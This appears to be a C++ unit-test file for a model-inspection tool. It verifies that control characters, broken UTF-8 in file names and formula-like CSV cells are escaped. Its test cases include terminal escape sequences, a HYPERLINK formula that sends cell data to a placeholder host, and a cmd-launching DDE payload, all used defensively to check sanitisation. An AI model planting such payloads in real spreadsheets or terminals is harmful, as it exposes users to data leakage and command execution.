// Text from outside the tool (file names, a model's generator, an import
// error) where people see it: on a terminal, the summaries show control
// characters and bytes that are not UTF-8 as codes, so that no name moves
// the cursor, sets the title or hides what follows; in a spreadsheet, no
// CSV cell of such text is taken for a formula.
#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "batch/batch.h"
#include "paths.h"
#include "run_tool.h"

namespace fs = std::filesystem;

namespace {

TEST(TerminalText, ShowsControlsAndBrokenBytesAsCodes) {
  const std::pair<std::string, std::string> cases[] = {
      {"plain/a.obj", "plain/a.obj"},
      {"a\x1b[31mred.obj", "a\\x1b[31mred.obj"},
      {std::string("nul\0tab\tlf\ncr\r", 14), "nul\\x00tab\\x09lf\\x0acr\\x0d"},
      {"del\x7f", "del\\x7f"},
      {"c1\xc2\x9b" "2J", "c1\\u009b2J"},            // CSI as one character
      {"nbsp\xc2\xa0\xc3\xa9", "nbsp\xc2\xa0\xc3\xa9"},  // U+00A0, U+00E9: text
      {"\xf0\x9f\x98\x80", "\xf0\x9f\x98\x80"},          // U+1F600
      {"bad\xff\xfe", "bad\\xff\\xfe"},
      {"overlong\xc0\xaf", "overlong\\xc0\\xaf"},
      {"surrogate\xed\xa0\x80", "surrogate\\xed\\xa0\\x80"},
      {"past\xf4\x90\x80\x80", "past\\xf4\\x90\\x80\\x80"},
      {"cut\xe2\x82", "cut\\xe2\\x82"},
      {"back\\slash\\x41", "back\\\\slash\\\\x41"},  // a name that reads like a code stays apart from one
  };
  for (const auto& [name, shown] : cases) EXPECT_EQ(TerminalText(name), shown) << name;
}

constexpr const char* kTriangle = "v 0 0 0\nv 1 0 0\nv 0 1 0\nf 1 2 3\n";

// One file that fails to import, one that breaks a rule, each named with
// controls: the batch summary and --check's show them as codes.
TEST(TerminalText, EveryStandardErrorSummaryShowsNamesAsCodes) {
  ScratchDir dir;
  fs::create_directory(dir.path / "m");
  WriteFile(dir.path / "m" / "ctl\x01\x1b.obj", "");
  // Not UTF-8 either: the name's own bytes, the same in the batch and in --check.
  WriteFile(dir.path / "m" / "esc\x1b]0;t\x07\xff.obj", kTriangle);
  WriteFile(dir.path / "rules.toml", "max_triangles = 0\n");
  const ToolRun batch = RunTool(kTool, {"--batch", "--no-timing", "-j", "1", "--rules", "rules.toml", "m"}, dir.path);
  EXPECT_EQ(batch.status, 1) << batch.err;
  EXPECT_NE(batch.err.find("\n  import_error: m/ctl\\x01\\x1b.obj\n  breaks rules: m/esc\\x1b]0;t\\x07\\xff.obj\n"),
            std::string::npos)
      << batch.err;
  WriteFile(dir.path / "records.ndjson", batch.out);
  const ToolRun check = RunTool(kTool, {"--check", "--rules", "rules.toml", "records.ndjson"}, dir.path);
  EXPECT_EQ(check.status, 1) << check.err;
  EXPECT_EQ(check.err, "model-inspect: 2 records checked; 1 with rules broken\n  breaks rules: m/esc\\x1b]0;t\\x07\\xff.obj\n");
  // A resumed run lists the files recorded before that were not ok.
  const ToolRun resumed = RunTool(kTool, {"--batch", "--no-timing", "--resume=records.ndjson", "m"}, dir.path);
  EXPECT_NE(resumed.err.find("\n  import_error: m/ctl\\x01\\x1b.obj\n"), std::string::npos) << resumed.err;
  for (const ToolRun* run : {&batch, &check, &resumed})
    EXPECT_EQ(run->err.find_first_of("\x01\x07\x1b"), std::string::npos) << run->err;
}

// The CSV columns a spreadsheet evaluates: text from outside that begins
// with =, +, -, @, tab or CR gets an apostrophe first; numbers (-1.5) and
// the tool's own words (an up axis "-Z") stay as they are.
TEST(Csv, OutsideTextIsNeverAFormula) {
  const struct {
    const char *path, *error, *generator;
    const char *pathCell, *errorCell, *generatorCell;
  } cases[] = {
      {"m/a.gltf", "", "Blender 4.2", "m/a.gltf", "", "Blender 4.2"},
      {"m/a.gltf", "", "=HYPERLINK(\"http://x/?\"&A1,\"see\")", "m/a.gltf", "",
       "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"see\"\")\""},
      {"m/a.gltf", "", "+1+cmd|' /C calc'!A0", "m/a.gltf", "", "'+1+cmd|' /C calc'!A0"},
      {"m/a.gltf", "", "@SUM(1)", "m/a.gltf", "", "'@SUM(1)"},
      {"m/a.gltf", "", "\tTab", "m/a.gltf", "", "'\tTab"},
      {"m/a.gltf", "", "\rCR", "m/a.gltf", "", "\"'\rCR\""},
      {"=1+1.obj", "-2+3", "x=1", "'=1+1.obj", "'-2+3", "x=1"},
      {"-1.5", "", "'quoted", "'-1.5", "", "'quoted"},
  };
  for (const auto& c : cases) {
    Json record = {{"schema_version", 2},
                   {"input", {{"path", c.path}}},
                   {"status", "ok"},
                   {"scene", {{"bounding_box", {{"min", {-1.5, 0.0, 2.0}}, {"max", {1.0, 1.0, 2.0}}}},
                              {"source", {{"generator", c.generator}, {"up_axis", "-Z"}}}}}};
    if (*c.error != '\0') record["error"] = c.error;
    // path, status, error; size to faces; the box; 0 warnings; hashes,
    // geometry, textures; generator, metres a unit, up axis; cached, path_bytes.
    EXPECT_EQ(CsvRow(record), std::string(c.pathCell) + ",ok," + c.errorCell + ",,,,,,,,-1.5,0.0,2.0,1.0,1.0,2.0,0,,,,,," +
                                  c.generatorCell + ",,-Z,,\r\n");
  }
}

}  // namespace
